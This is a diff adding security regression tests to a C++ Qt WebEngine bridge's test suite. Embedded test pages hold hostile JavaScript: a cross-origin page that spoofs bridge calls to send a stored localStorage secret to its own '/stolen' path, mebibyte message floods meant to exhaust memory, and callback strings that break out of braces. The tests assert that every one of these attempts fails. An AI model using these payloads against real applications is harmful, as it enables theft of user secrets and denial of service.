@@ -11,17 +11,22 @@
 #include <QApplication>
 #include <QBuffer>
 #include <QCloseEvent>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QImage>
 #include <QMenu>
 #include <QMessageBox>
+#include <QNetworkCookie>
 #include <QPushButton>
 #include <QSignalSpy>
 #include <QTcpServer>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QWebChannel>
+#include <QWebEngineCookieStore>
 #include <QWebEngineLoadingInfo>
 #include <QWebEnginePage>
+#include <QWebEngineProfile>
 #include <QWebEngineScript>
 #include <QWebEngineView>
 #include <QWindow>
@@ -45,6 +50,7 @@
 #include "webbridge/Native.h"
 #include "webbridge/PageServer.h"
 #include "webbridge/TestCertificate.h"
+#include "webbridge/WaitingFlood.h"
 #include "webbridge/WebView.h"
 #include "webbridge/WebViewModel.h"
 
@@ -61,19 +67,45 @@ function post(body) { return window.webkit.messageHandlers.external.postMessage(
 </script></head>)";
 
 // Runs script text in a page and waits for its value.
-QVariant evaluate(QWebEnginePage* page, const QString& script) {
+QVariant evaluate(QWebEnginePage* page, const QString& script, int waitMs = kWaitMs) {
     // Shared with the callback, which may still come after a wait that gave up.
     auto result = std::make_shared<std::optional<QVariant>>();
     page->runJavaScript(script, QWebEngineScript::MainWorld,
                         [result](const QVariant& value) { *result = value; });
-    EXPECT_TRUE(QTest::qWaitFor([&] { return result->has_value(); }, kWaitMs))
+    EXPECT_TRUE(QTest::qWaitFor([&] { return result->has_value(); }, waitMs))
         << script.toStdString();
     return result->value_or(QVariant());
 }
 
+// How long a round trip to a page may take while the application works through a flood of texts
+// of a mebibyte: a machine under load, and a sanitizer's build, take many seconds for it.
+constexpr int kFloodRoundTripMs = 120000;
+
+// Waits until `done` holds for as long as `progress` keeps changing: work on a flood goes slower
+// on a loaded machine, and only work that has stopped is a failure. Gives up once the progress
+// has stood still for a minute.
+template <typename Done, typename Progress>
+bool waitWhileAdvancing(Done done, Progress progress) {
+    auto last = progress();
+    QElapsedTimer still;
+    still.start();
+    while (!test::waitInLoop(done, 200)) {
+        auto now = progress();
+        if (now != last) {
+            last = std::move(now);
+            still.restart();
+        } else if (still.elapsed() > 60000) {
+            return false;
+        }
+    }
+    return true;
+}
+
 // Starts a navigation of the page to the address and waits for that navigation to end, not for
-// the end of one that was under way before; whether it loaded.
-bool navigateAndWait(QWebEnginePage* page, const QUrl& url, const std::function<void()>& start) {
+// the end of one that was under way before; whether it loaded. Behind a flood of texts the wait
+// runs the event loop, which takes them in as fast as they come (see test::waitInLoop).
+bool navigateAndWait(QWebEnginePage* page, const QUrl& url, const std::function<void()>& start,
+                     bool behindAFlood = false) {
     std::optional<bool> loaded;
     const auto connection = QObject::connect(
         page, &QWebEnginePage::loadingChanged, page, [&](const QWebEngineLoadingInfo& info) {
@@ -83,7 +115,9 @@ bool navigateAndWait(QWebEnginePage* page, const QUrl& url, const std::function<
             }
         });
     start();
-    EXPECT_TRUE(QTest::qWaitFor([&] { return loaded.has_value(); }, kWaitMs))
+    const auto ended = [&] { return loaded.has_value(); };
+    EXPECT_TRUE(behindAFlood ? test::waitInLoop(ended, kFloodRoundTripMs)
+                             : QTest::qWaitFor(ended, kWaitMs))
         << url.toString().toStdString();
     QObject::disconnect(connection);
     return loaded.value_or(false);
@@ -114,8 +148,9 @@ struct WebFixture : ::testing::Test {
         });
     }
     // Starts a navigation to the address and waits for it to end; whether it loaded.
-    bool startAndWait(const QUrl& url, const std::function<void()>& start) {
-        return navigateAndWait(enginePage(), url, start);
+    bool startAndWait(const QUrl& url, const std::function<void()>& start,
+                      bool behindAFlood = false) {
+        return navigateAndWait(enginePage(), url, start, behindAFlood);
     }
 
     std::vector<std::string> answers(std::size_t count) {
@@ -777,15 +812,31 @@ function burst(count, each, last) {
         {"the last a unit over it", 32, bound / 32, bound / 32 + 1, 31},
         {"200 texts of a mebibyte", 200, mebi + 64, mebi + 64, bound / (mebi + 64)},
     };
+    auto* receiver =
+        static_cast<BridgePage&>(viewModel.page()).findChild<scriptmessage::Receiver*>();
+    ASSERT_NE(receiver, nullptr);
+    const auto heardCount = [&] {
+        return evaluate(enginePage(), "answers.length", kFloodRoundTripMs).toLongLong();
+    };
+    // Until the page has heard `count` answers, for as long as the application gets on.
+    const auto waitForAnswers = [&](long long count) {
+        return waitWhileAdvancing(
+            [&] { return heardCount() >= count; },
+            [&] { return std::pair(heardCount(), receiver->waitingUnits()); });
+    };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
         ASSERT_TRUE(loadAndWait(service.url("/burst")));
         test::LogCapture log;
-        evaluate(enginePage(),
-                 QStringLiteral("burst(%1, %2, %3); 1").arg(c.count).arg(c.each).arg(c.last));
-        answers(static_cast<std::size_t>(c.handled));
+        evaluate(enginePage(), QStringLiteral("setTimeout(function () { burst(%1, %2, %3); }); 1")
+                                   .arg(c.count)
+                                   .arg(c.each)
+                                   .arg(c.last));
+        ASSERT_TRUE(waitForAnswers(c.handled));
         // Handled in order: once a later request is answered, every one sent before it has been.
-        evaluate(enginePage(), "post({method: 'application.getName', callback: 'cb'}); 1");
+        evaluate(enginePage(), "post({method: 'application.getName', callback: 'cb'}); 1",
+                 kFloodRoundTripMs);
+        ASSERT_TRUE(waitForAnswers(c.handled + 1));
         const auto heard = answers(static_cast<std::size_t>(c.handled + 1));
         EXPECT_EQ(heard.size(), static_cast<std::size_t>(c.handled + 1));
         EXPECT_EQ(std::count(heard.begin(), heard.end(), heard.front()),
@@ -1155,7 +1206,11 @@ function request(units, callback) {
   return encoded({method: 'application.getName', params: 'x'.repeat(units - empty),
                   callback: callback});
 }
-function send(text) { direct.postMessage(text, function (answer) { if (answer) { ++taken; } }); }
+// Under the document's own name, as the application's handler sends it.
+function send(text) {
+  direct.postDocumentMessage(window.orvaneDocument, text,
+                             function (answer) { if (answer) { ++taken; } });
+}
 // `count` texts, all of `each` units but the last, of `last`.
 function burst(count, each, lastUnits) {
   taken = 0;
@@ -1195,22 +1250,27 @@ function burst(count, each, lastUnits) {
             [&] { return evaluate(enginePage(), "direct !== null").toBool(); }, kWaitMs));
         test::LogCapture log;
         std::size_t most = 0;
-        evaluate(enginePage(),
-                 QStringLiteral("burst(%1, %2, %3); 1").arg(c.count).arg(c.each).arg(c.last));
+        const auto taken = [&] {
+            return evaluate(enginePage(), "taken", kFloodRoundTripMs).toInt();
+        };
+        evaluate(enginePage(), QStringLiteral("setTimeout(function () { burst(%1, %2, %3); }); 1")
+                                   .arg(c.count)
+                                   .arg(c.each)
+                                   .arg(c.last));
         // Every text reaches the application and is answered as taken in, then what waits is
         // handled.
-        EXPECT_TRUE(QTest::qWaitFor(
+        EXPECT_TRUE(waitWhileAdvancing(
             [&] {
                 most = std::max(most, receiver->waitingUnits());
-                return evaluate(enginePage(), "taken").toInt() == c.count &&
-                       receiver->waitingUnits() == 0;
+                return taken() == c.count && receiver->waitingUnits() == 0;
             },
-            kWaitMs));
+            [&] { return std::pair(taken(), receiver->waitingUnits()); }));
         EXPECT_LE(most, static_cast<std::size_t>(bound));
         // The page keeps working: a later request is answered, after every one taken before it.
-        evaluate(enginePage(), "send(request(100, 'last')); 1");
+        evaluate(enginePage(), "send(request(100, 'last')); 1", kFloodRoundTripMs);
         EXPECT_TRUE(QTest::qWaitFor(
-            [&] { return !evaluate(enginePage(), "lastAt === null").toBool(); }, kWaitMs));
+            [&] { return !evaluate(enginePage(), "lastAt === null", kFloodRoundTripMs).toBool(); },
+            kFloodRoundTripMs));
         const long long handled = evaluate(enginePage(), "lastAt").toLongLong();
         const auto messages = log.messages();
         const auto dropLines = std::count_if(
@@ -1219,6 +1279,318 @@ function burst(count, each, lastUnits) {
         EXPECT_GE(handled, c.leastHandled);
         EXPECT_LE(handled, c.mostHandled);
         EXPECT_EQ(dropLines, handled < c.count ? 1 : 0);
+    }
+}
+
+// What a page sends to the bridge straight over the web channel, past the handler the application
+// gives it, and by the handler, to be run in one go: `raw` sends a text with no document's name,
+// `named` a text under a name of the page's choice; `transported` writes a body in the transport's
+// form.
+const std::string kSenderHead = kPageHead + R"(<script>
+function transported(body) {
+  return JSON.stringify(body, function (key, value) {
+    return typeof value === 'string' ? 's' + value : value;
+  });
+}
+var sentStraight = 0;
+function raw(text) {
+  if (sentStraight === 0) {
+    // The channel answers each with its id, which the channel's client in the page does not know:
+    // those answers are not passed on to it.
+    var client = qt.webChannelTransport.onmessage;
+    qt.webChannelTransport.onmessage = function (message) {
+      if (JSON.parse(message.data).id >= 900000) { return; }
+      client(message);
+    };
+  }
+  qt.webChannelTransport.send(JSON.stringify({type: 6, object: 'external', method: 'postMessage',
+                                              args: [text], id: 900000 + ++sentStraight}));
+}
+</script>)";
+
+// Each text is judged by the document that sent it, when it comes: a page of another origin in
+// the library's window sends requests straight over the channel (no name) and through its
+// handler (its own name), each a download of its own origin whose callbacks report the stored
+// secret of the document they run in to that origin, and then moves back to the library's
+// address. None is carried out, nothing of it runs in the library's document, and the library's
+// own first request is answered. So too a window asked for after a flood of cheap texts.
+TEST_F(WebFixture, AnUntrustedPagesRequestsNeverRunForTheTrustedPageThatFollowsIt) {
+    const std::string library = kSenderHead + R"(<body><script>
+localStorage.setItem('secret', 'the trusted secret');
+post({method: 'foo.bar', callback: 'cb'});
+</script></body></html>)";
+    service.page("/library", library);
+    service.page("/back", library);
+    const std::string other = elsewhere.url("").toString().toStdString();
+    elsewhere.page("/other",
+                   kSenderHead + R"JS(<body><script>
+var report = "(function () { window.otherRan = true; new Image().src = ')JS" +
+                       other +
+                       R"JS(/stolen?' + encodeURIComponent(localStorage.getItem('secret')); })";
+function download(i) {
+  return {method: 'client.download', callback: report,
+          params: JSON.stringify({url: ')JS" +
+                       other + R"JS(/files/' + i, progress: report,
+                                  completed: report})};
+}
+function requests(count, back) {
+  for (var i = 0; i < count; ++i) {
+    raw(transported(download(i)));
+    post(download(count + i));
+  }
+  location.href = back;
+}
+function windowAfterCheapTexts(count, back) {
+  for (var i = 0; i < count; ++i) { raw('1'); }
+  raw(transported({method: 'browser.open', callback: report,
+                   params: JSON.stringify({id: 'other', url: ')JS" +
+                       other + R"JS(/other'})}));
+  location.href = back;
+}
+</script></body></html>)JS");
+    const std::string unknown = R"({"body":"The method foo.bar does not exist","code":200,)"
+                                R"("message":"ok","traces":"","time":T})";
+    struct Case {
+        const char* name;
+        QString attack;
+    };
+    const std::vector<Case> cases{
+
+        {"2,000 requests each way", "requests(2000, '%1')"},
+        {"20,000 requests each way", "requests(20000, '%1')"},
+        {"a window asked for after 200,000 cheap texts", "windowAfterCheapTexts(200000, '%1')"},
+    };
+    auto* receiver =
+        static_cast<BridgePage&>(viewModel.page()).findChild<scriptmessage::Receiver*>();
+    ASSERT_NE(receiver, nullptr);
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::uint32_t since = test::nowSeconds();
+        ASSERT_TRUE(loadAndWait(service.url("/library")));
+        EXPECT_EQ(answersIn(enginePage(), 1, since), std::vector<std::string>{unknown});
+        ASSERT_TRUE(startAndWait(elsewhere.url("/other"), [&] {
+            evaluate(enginePage(),
+                     "location.href = '" + elsewhere.url("/other").toString() + "'; 1");
+        }));
+        ASSERT_TRUE(test::waitInLoop(
+            [&] {
+                return evaluate(enginePage(), "typeof qt === 'object' && !!qt.webChannelTransport")
+                    .toBool();
+            },
+            kWaitMs));
+
+        ASSERT_TRUE(startAndWait(
+            service.url("/back"),
+            [&] {
+                evaluate(enginePage(), "setTimeout(function () { " +
+                                           c.attack.arg(service.url("/back").toString()) +
+                                           "; }); 1");
+            },
+            true));
+        // The library's own first request, sent before the application knows its document.
+        EXPECT_EQ(answersIn(enginePage(), 1, since), std::vector<std::string>{unknown});
+        // Whatever the other page sent has come and gone by a later round trip, and what it
+        // would have started has ended.
+        evaluate(enginePage(), "post({method: 'foo.bar', callback: 'cb'}); 1");
+        EXPECT_EQ(answersIn(enginePage(), 2, since), (std::vector<std::string>{unknown, unknown}));
+        EXPECT_TRUE(test::waitInLoop([&] { return receiver->waitingUnits() == 0; }, kWaitMs));
+        ASSERT_TRUE(ContentFetcher::shared().waitForIdle(std::chrono::seconds(15)));
+        for (int round = 0; round < 3; ++round) {
+            test::drainMainQueue();
+        }
+
+        EXPECT_EQ(elsewhere.requestsTo("/files/"), 0u);
+        EXPECT_EQ(elsewhere.requestsTo("/stolen"), 0u);
+        EXPECT_EQ(evaluate(enginePage(), "String(window.otherRan)").toString(), "undefined");
+        EXPECT_EQ(native.webBrowser("other"), nullptr);
+        EXPECT_EQ(answersIn(enginePage(), 2, since), (std::vector<std::string>{unknown, unknown}));
+    }
+}
+
+// What waits from a page that never says which document it shows is bounded, whatever it sends:
+// a page in a window of its own sends texts of a mebibyte straight to the application in a busy
+// loop, four times as many as may wait, and stays busy until told, answering nothing meanwhile.
+// Under a made-up name, from a trusted page or one of another origin, and as a control under the
+// page's own name: what the application holds once every text has come stays within the bound,
+// and the library's requests are still answered.
+TEST_F(WebFixture, WhatAPageSendsUnderAnyNameWaitsWithinTheBound) {
+    // What may wait, in bytes: two for each unit.
+    constexpr std::size_t boundBytes = 2 * scriptmessage::kMaxWaitingUnits;
+    constexpr int floodTexts = 4 * int(scriptmessage::kMaxWaitingUnits >> 20);
+    QFile client(QStringLiteral(":/qtwebchannel/qwebchannel.js"));
+    ASSERT_TRUE(client.open(QIODevice::ReadOnly));
+    const std::string flood = kPageHead + "<body><script>" + client.readAll().toStdString() +
+                              R"(</script><script>
+var direct = null;
+var probe = null;
+(function connect() {
+  if (typeof qt === 'undefined') { setTimeout(connect, 5); return; }
+  new QWebChannel(qt.webChannelTransport, function (channel) {
+    direct = channel.objects.external;
+    probe = channel.objects.probe;
+  });
+})();
+function encoded(body) {
+  return JSON.stringify(body, function (key, value) {
+    return typeof value === 'string' ? 's' + value : value;
+  });
+}
+// Sends `count` texts of a mebibyte under the name and tells the probe; then stays busy, and
+// answers no question, until the cookie `release` is set.
+function flood(count, name) {
+  var text = encoded({method: 'x.flood', params: 'x'.repeat(1 << 20), callback: 'console.log'});
+  for (var i = 0; i < count; ++i) { direct.postDocumentMessage(name, text); }
+  probe.objectName = 'sent ' + count;
+  while (document.cookie.indexOf('release=' + name) < 0) {
+    var since = Date.now();
+    while (Date.now() - since < 5) {}
+  }
+}
+</script></body></html>)";
+    service.page("/flood", flood);
+    elsewhere.page("/flood", flood);
+    service.page("/library", kPageHead + "<body></body></html>");
+    ASSERT_TRUE(loadAndWait(service.url("/library")));
+    BrowserViewModel& window = native.ensureWebBrowser("user");
+    auto& page = static_cast<BridgePage&>(window.page());
+    auto* receiver = page.findChild<scriptmessage::Receiver*>();
+    ASSERT_NE(receiver, nullptr);
+    QObject probe;
+    page.findChild<QWebChannel*>()->registerObject(QStringLiteral("probe"), &probe);
+    const std::string unknown = R"({"body":"The method foo.bar does not exist","code":200,)"
+                                R"("message":"ok","traces":"","time":T})";
+    struct Case {
+        const char* name;
+        QUrl url;
+        // The name the texts are sent under.
+        QString sender;
+        // What waits at most, in units.
+        std::size_t most;
+    };
+    const std::vector<Case> cases{
+        {"a trusted page, under a made-up name", service.url("/flood"),
+         "'0123456789abcdef0123456789abcdef'", scriptmessage::kMaxWaitingUnits},
+        {"a page of another origin, under a made-up name", elsewhere.url("/flood"),
+         "'fedcba9876543210fedcba9876543210'", scriptmessage::kMaxWaitingUnits},
+        {"a trusted page, under its own name", service.url("/flood"), "window.orvaneDocument",
+         scriptmessage::kMaxWaitingUnits},
+        // Known not to be heard: nothing of it is kept.
+        {"a page of another origin, under its own name", elsewhere.url("/flood"),
+         "window.orvaneDocument", 0},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::uint32_t since = test::nowSeconds();
+        probe.setObjectName(QString());
+        ASSERT_TRUE(navigateAndWait(page.enginePage(), c.url, [&] { window.load(c.url); }));
+        ASSERT_TRUE(test::waitInLoop(
+            [&] { return evaluate(page.enginePage(), "direct !== null").toBool(); }, kWaitMs));
+        const QString name = evaluate(page.enginePage(), c.sender).toString();
+        const std::size_t before = test::allocatedBytes();
+        evaluate(page.enginePage(),
+                 QStringLiteral("setTimeout(function () { flood(%1, '%2'); }, 0); 1")
+                     .arg(floodTexts)
+                     .arg(name));
+        evaluate(enginePage(), "post({method: 'foo.bar', callback: 'cb'}); 1");
+        // Every text has come once the probe has heard from the page: the texts before it came
+        // on the same channel.
+        std::size_t most = 0;
+        ASSERT_TRUE(test::waitInLoop(
+            [&] {
+                most = std::max(most, receiver->waitingUnits());
+                return probe.objectName() == QStringLiteral("sent %1").arg(floodTexts);
+            },
+            5 * kWaitMs));
+        for (int turn = 0; turn < 100; ++turn) {
+            QCoreApplication::processEvents();
+            most = std::max(most, receiver->waitingUnits());
+        }
+        const auto held = std::ptrdiff_t(test::allocatedBytes()) - std::ptrdiff_t(before);
+        EXPECT_LE(most, c.most);
+        // Half as much again for what else the application holds meanwhile.
+        EXPECT_LE(held, std::ptrdiff_t(boundBytes + boundBytes / 2));
+        EXPECT_EQ(answersIn(enginePage(), 1, since), std::vector<std::string>{unknown});
+
+        // Let go, the page answers again, and nothing of what it sent is left waiting.
+        page.enginePage()->profile()->cookieStore()->setCookie(
+            QNetworkCookie("release", name.toUtf8()), c.url);
+        EXPECT_TRUE(test::waitInLoop([&] { return receiver->waitingUnits() == 0; }, 5 * kWaitMs));
+        EXPECT_EQ(evaluate(page.enginePage(), "direct !== null").toBool(), true);
+        evaluate(enginePage(), "answers = []; 1");
+    }
+}
+
+// An answer runs only in the document that asked, whatever its callback's text: when another
+// document has replaced the asking one in the page before the application has heard of it, a
+// callback that closes a brace and comments out the rest of its line runs nothing there. Each
+// answer is sent the moment the engine reports the new address.
+TEST_F(WebFixture, AnAnswerWhateverItsCallbackRunsOnlyInTheDocumentThatAsked) {
+    service.page("/asking",
+                 kPageHead + "<body><script>document.title = 'asking';</script></body></html>");
+    service.page("/next",
+                 kPageHead + "<body><script>document.title = 'next';</script></body></html>");
+    std::optional<BridgeCall> asked;
+    native.setMethod(BridgeNamespace::application, "later",
+                     [&](const BridgeCall& call) { asked = call; });
+    struct Case {
+        const char* name;
+        std::string callback;
+        // What it leaves in the asking document when answered there; nothing when it does not
+        // parse.
+        const char* inAsking;
+    };
+    const std::vector<Case> cases{
+        {"a function with braces and slashes in its text",
+         "(function (answer) { window.ran = '//}' + document.title + answer.answer; })",
+         "//}asking1"},
+        {"a callback that closes a brace and comments out the call",
+         "0 }\nwindow.ran = document.title;\n{ (function () {}) //", "undefined"},
+        {"one that throws once out", "0 } throw window.ran = document.title; { //", "undefined"},
+    };
+    const auto ask = [&](const Case& c) {
+        asked.reset();
+        evaluate(enginePage(), "post({method: 'application.later', callback: " +
+                                   QString::fromStdString(json::Json(c.callback).dump()) + "}); 1");
+        EXPECT_TRUE(test::waitInLoop([&] { return asked.has_value(); }, kWaitMs));
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        // Answered in the document that asked.
+        ASSERT_TRUE(loadAndWait(service.url("/asking")));
+        ask(c);
+        ASSERT_TRUE(asked);
+        Native::evaluateJavaScript(asked->webview, c.callback, R"({"answer":1})");
+        test::drainMainQueue();
+        EXPECT_EQ(evaluate(enginePage(), "String(window.ran)").toString(), c.inAsking);
+
+        // Answered once the next document has replaced it, before the application has heard of
+        // that one: the page itself turns it away.
+        ASSERT_TRUE(loadAndWait(service.url("/asking")));
+        ask(c);
+        ASSERT_TRUE(asked);
+        test::LogCapture log;
+        bool answered = false;
+        const auto connection = QObject::connect(
+            enginePage(), &QWebEnginePage::urlChanged, enginePage(), [&](const QUrl& url) {
+                if (url == service.url("/next") && !answered) {
+                    answered = true;
+                    Native::evaluateJavaScript(asked->webview, c.callback, R"({"answer":1})");
+                }
+            });
+        ASSERT_TRUE(startAndWait(service.url("/next"),
+                                 [&] { evaluate(enginePage(), "location.href = '/next'; 1"); }));
+        QObject::disconnect(connection);
+        ASSERT_TRUE(answered);
+        test::drainMainQueue();
+        EXPECT_EQ(evaluate(enginePage(), "document.title").toString(), "next");
+        EXPECT_EQ(evaluate(enginePage(), "String(window.ran)").toString(), "undefined");
+        const auto lines = log.messages();
+        EXPECT_EQ(std::count_if(lines.begin(), lines.end(),
+                                [](const std::string& line) {
+                                    return line.find("its document has gone") != std::string::npos;
+                                }),
+                  1)
+            << ::testing::PrintToString(lines);
     }
 }
 
